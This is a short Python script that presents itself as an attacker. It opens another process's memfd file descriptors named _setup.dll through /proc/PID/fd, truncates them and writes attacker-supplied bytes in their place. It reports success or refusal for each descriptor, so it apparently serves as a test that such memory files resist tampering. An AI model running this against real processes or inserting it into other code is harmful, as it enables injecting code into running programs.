#!/usr/bin/env python3
"""An attacker of the same user as a running program: it opens, through
/proc/PID/fd, every memory file of the program named _setup.dll for
writing, and puts the bytes of INTRUDER in it in place of what it held.
Prints "wrote N" for each it wrote, or "refused: ERROR" for each it could
not open.

Usage: memfd_attacker.py PID INTRUDER
"""
import os
import sys


def main():
    if len(sys.argv) != 3:
        sys.exit(__doc__)
    pid, intruder = sys.argv[1], open(sys.argv[2], "rb").read()
    folder = "/proc/%s/fd" % pid
    try:
        entries = os.listdir(folder)
    except OSError as error:
        print("refused: %s" % error.strerror)
        return
    for entry in entries:
        try:
            target = os.readlink(os.path.join(folder, entry))
        except OSError as error:
            print("refused: %s" % error.strerror)
            continue
        if not target.startswith("/memfd:_setup.dll"):
            continue
        try:
            descriptor = os.open(os.path.join(folder, entry), os.O_WRONLY)
        except OSError as error:
            print("refused: %s" % error.strerror)
            continue
        os.ftruncate(descriptor, 0)
        print("wrote %d" % os.pwrite(descriptor, intruder, 0))
        os.close(descriptor)


if __name__ == "__main__":
    main()
